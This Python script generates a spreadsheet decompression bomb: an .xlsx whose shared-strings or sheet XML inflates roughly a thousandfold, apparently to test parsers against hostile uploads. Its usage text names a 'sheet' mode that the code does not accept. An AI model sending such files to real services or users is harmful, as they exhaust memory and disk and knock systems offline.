#!/usr/bin/env python3
"""Writes a small .xlsx whose parts inflate far beyond its size, the way a
hostile sender would: its shared strings (or its sheet) deflate at about
1000 to 1, so a file of a few MB holds gigabytes of XML.

    make-zip-bomb.py OUT.xlsx [MiB of XML] [strings|sheet|manystrings]

strings: a few long texts; manystrings: millions of one-letter texts (the
cost per text, not per byte); cell: one cell of the sheet holding all of it.
"""
import sys
import zipfile

out = sys.argv[1]
mib = int(sys.argv[2]) if len(sys.argv) > 2 else 1536
kind = sys.argv[3] if len(sys.argv) > 3 else "strings"

NS = 'xmlns="http://schemas.openxmlformats.org/spreadsheetml/2006/main"'
workbook = ('<workbook %s xmlns:r="http://schemas.openxmlformats.org/officeDocument/2006/'
            'relationships"><sheets><sheet name="工资表" sheetId="1" r:id="rId1"/></sheets>'
            '</workbook>' % NS)
rels = ('<Relationships xmlns="http://schemas.openxmlformats.org/package/2006/relationships">'
        '<Relationship Id="rId1" Type="http://schemas.openxmlformats.org/officeDocument/2006/'
        'relationships/worksheet" Target="worksheets/sheet1.xml"/>'
        '<Relationship Id="rId2" Type="http://schemas.openxmlformats.org/officeDocument/2006/'
        'relationships/sharedStrings" Target="sharedStrings.xml"/></Relationships>')
sheet = ('<worksheet %s><sheetData><row r="1"><c r="A1" t="s"><v>0</v></c>'
         '<c r="B1" t="inlineStr"><is><t>基本薪资</t></is></c></row></sheetData></worksheet>' % NS)

chunk_items = {"strings": "<si><t>" + "薪" * 30000 + "</t></si>",
               "manystrings": "<si><t>a</t></si>" * 4096,
               "cell": "薪" * 30000}
unit = chunk_items[kind].encode()
target = mib << 20

with zipfile.ZipFile(out, "w", zipfile.ZIP_DEFLATED, compresslevel=9) as z:
    z.writestr("xl/workbook.xml", workbook)
    z.writestr("xl/_rels/workbook.xml.rels", rels)
    big = "xl/worksheets/sheet1.xml" if kind == "cell" else "xl/sharedStrings.xml"
    small = "xl/sharedStrings.xml" if kind == "cell" else "xl/worksheets/sheet1.xml"
    z.writestr(small, '<sst %s><si><t>姓名</t></si></sst>' % NS if kind == "cell" else sheet)
    info = zipfile.ZipInfo(big)
    info.compress_type = zipfile.ZIP_DEFLATED
    with z.open(info, "w", force_zip64=True) as f:
        head = ('<worksheet %s><sheetData><row r="1"><c r="A1" t="inlineStr"><is><t>基本薪资</t>'
                '</is></c></row><row r="2"><c r="A2" t="inlineStr"><is><t>' % NS
                if kind == "cell" else "<sst %s>" % NS)
        f.write(head.encode())
        written = 0
        while written < target:
            f.write(unit)
            written += len(unit)
        f.write(b"</t></is></c></row></sheetData></worksheet>" if kind == "cell" else b"</sst>")
